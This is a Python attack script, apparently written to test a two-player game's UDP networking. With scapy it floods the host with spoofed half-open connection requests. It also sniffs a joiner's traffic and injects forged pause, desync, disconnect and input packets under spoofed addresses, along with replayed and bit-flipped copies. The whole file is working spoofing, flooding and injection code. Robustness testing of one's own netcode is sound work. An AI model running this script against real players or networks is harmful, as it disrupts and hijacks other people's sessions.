#!/usr/bin/env python3
"""A stranger on the same network as two games: sends what would harm an unprotected link.

    net_attacker.py spam IFACE HOST_IP PORT SECONDS
        half-open connection requests from many addresses of the network, never finished
    net_attacker.py match IFACE HOST_IP PORT JOINER_IP SECONDS
        watches the joiner's datagrams, then sends, with the joiner's address (and with the
        host's to the joiner): a Pause, a Desync, a disconnect, keys for future frames, an ack
        far ahead, garbage behind a sound header, the joiner's own datagrams again, and altered
        copies of them
Prints one line of what it sent.
"""
import os
import random
import struct
import sys
import time

from scapy.all import IP, UDP, Raw, conf, send, sniff  # noqa: E402

conf.verb = 0

CONNECT, DISCONNECT, SEND_UNSEQUENCED = 2, 4, 9
FLAG_ACK, FLAG_UNSEQUENCED = 0x80, 0x40
HEADER_SENT_TIME = 0x8000
NO_PEER = 0xFFF
CONNECT_MAGIC = 0x5A4B5644


def header(peer_id):
    # The game's datagrams carry a 4-byte checksum field after the header; it is 0.
    return struct.pack(">HHI", peer_id | HEADER_SENT_TIME, random.getrandbits(16), 0)


def connect_request():
    command = struct.pack(">BBH", CONNECT | FLAG_ACK, 0xFF, 1)
    body = struct.pack(">HBBIIIIIIIIII", 0, 0xFF, 0xFF, 1392, 32768, 2, 0, 0, 5000, 2, 2,
                       random.getrandbits(32), CONNECT_MAGIC)
    return header(NO_PEER) + command + body


def unsequenced(peer_id, payload):
    command = struct.pack(">BBHHH", SEND_UNSEQUENCED | FLAG_UNSEQUENCED, 1, 0,
                          random.getrandbits(16), len(payload))
    return header(peer_id) + command + payload


def disconnect(peer_id):
    return header(peer_id) + struct.pack(">BBHI", DISCONNECT | FLAG_ACK, 0xFF,
                                         random.getrandbits(16), 0)


def inputs(round_, ack, first, keys):
    return struct.pack("<BHIIB", 6, round_, ack, first, len(keys)) + bytes(keys)


def spam(iface, host, port, seconds):
    net = host.rsplit(".", 1)[0]
    sent = 0
    until = time.time() + seconds
    own = conf.route.route(host)[1]
    while time.time() < until:
        # From addresses of the network nobody has, and from the stranger's own.
        sources = [f"{net}.{random.randint(100, 250)}" for _ in range(8)] + [own] * 4
        send([IP(src=source, dst=host) / UDP(sport=random.randint(20000, 60000), dport=port) /
              Raw(connect_request()) for source in sources], iface=iface)
        sent += len(sources)
        time.sleep(0.1)
    print(f"attacker: {sent} half-open connection requests")


def match(iface, host, port, joiner, seconds):
    seen = []
    sniff(iface=iface, timeout=15, count=30,
          lfilter=lambda p: UDP in p and p[IP].src == joiner and p[UDP].dport == port,
          prn=lambda p: seen.append(p))
    if not seen:
        print("attacker: saw no datagram of the joiner")
        sys.exit(1)
    joiner_port = seen[-1][UDP].sport
    captured = [bytes(p[UDP].payload) for p in seen]
    peer_of = lambda data: struct.unpack(">H", data[:2])[0] & 0x0FFF  # noqa: E731
    to_host = peer_of(captured[-1])
    counts = {}

    def shoot(name, payload, reverse=False):
        src, sport, dst, dport = (host, port, joiner, joiner_port) if reverse else \
            (joiner, joiner_port, host, port)
        send(IP(src=src, dst=dst) / UDP(sport=sport, dport=dport) / Raw(payload), iface=iface)
        counts[name] = counts.get(name, 0) + 1

    until = time.time() + seconds
    while time.time() < until:
        for peer in (to_host, 0, 1):
            shoot("pause", unsequenced(peer, bytes([9, 1])))
            shoot("desync", unsequenced(peer, struct.pack("<BHI", 8, 1, 40)))
            shoot("future keys", unsequenced(peer, inputs(1, 0, 30000, [1] * 8)))
            shoot("ack far ahead", unsequenced(peer, inputs(1, 60000, 1, [0])))
            shoot("garbage", header(peer) + os.urandom(random.randint(1, 200)))
            shoot("disconnect", disconnect(peer))
            shoot("pause to the joiner", unsequenced(peer, bytes([9, 1])), reverse=True)
            shoot("disconnect to the joiner", disconnect(peer), reverse=True)
        for data in random.sample(captured, min(4, len(captured))):
            shoot("replayed", data)
            altered = bytearray(data)
            altered[random.randrange(len(altered))] ^= 1 << random.randrange(8)
            shoot("altered", bytes(altered))
        time.sleep(0.2)
    print("attacker: " + ", ".join(f"{n} {c}" for n, c in counts.items()))


if __name__ == "__main__":
    mode = sys.argv[1]
    if mode == "spam":
        spam(sys.argv[2], sys.argv[3], int(sys.argv[4]), float(sys.argv[5]))
    else:
        match(sys.argv[2], sys.argv[3], int(sys.argv[4]), sys.argv[5], float(sys.argv[6]))
